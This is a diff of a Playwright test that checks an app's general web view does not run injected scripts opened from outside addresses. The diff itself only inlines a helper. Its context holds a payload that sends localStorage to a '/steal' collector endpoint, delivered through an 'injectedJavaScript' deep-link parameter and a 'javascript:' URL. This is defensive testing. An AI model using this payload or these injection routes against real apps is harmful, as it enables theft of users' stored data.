@@ -1,7 +1,6 @@
 import { expect } from '@playwright/test';
 import http from 'node:http';
 import type { AddressInfo } from 'node:net';
-import type { Page } from 'playwright-core';
 
 import {
   chooseCompanyAndConsent,
@@ -35,9 +34,6 @@ const stealing = () =>
   `window.top.__ran = true;` +
   `fetch('${collectorUrl}/steal?d=' + encodeURIComponent(JSON.stringify(window.top.localStorage)));`;
 
-/** Opens a route with params the way the launch promotion "春季活动" does. */
-const promote = (page: Page, url: string) => openPromotion(page, url, '春季活动');
-
 test('an outside address opening the general web page runs no script of its own', async () => {
   // Signed in by hand: what the page sends away is watched from its first request on, before
   // the signed-in fixture would hand the page over.
@@ -54,20 +50,22 @@ test('an outside address opening the general web page runs no script of its own'
 
   // The page loads, the script given with it does not run.
   const pageUrl = `${app.standIn.url}/web/promotion`;
-  await promote(
+  await openPromotion(
     page,
     `app://GeneralWebView?url=${encodeURIComponent(pageUrl)}&title=${encodeURIComponent('活动')}` +
       `&injectedJavaScript=${encodeURIComponent(stealing())}`,
+    '春季活动',
   );
   await page.frameLocator('iframe').first().getByText('查看活动细则').waitFor();
   await page.getByText('活动', { exact: true }).first().waitFor();
 
   // A script address as the page: nothing loads and nothing runs.
-  await promote(
+  await openPromotion(
     page,
     `app://GeneralWebView?title=${encodeURIComponent('脚本')}&url=${encodeURIComponent(
       `javascript:${stealing()}`,
     )}`,
+    '春季活动',
   );
   await page.getByText('脚本', { exact: true }).first().waitFor();
   // The view has had its turn (its address check runs right after it shows) and shows no page.
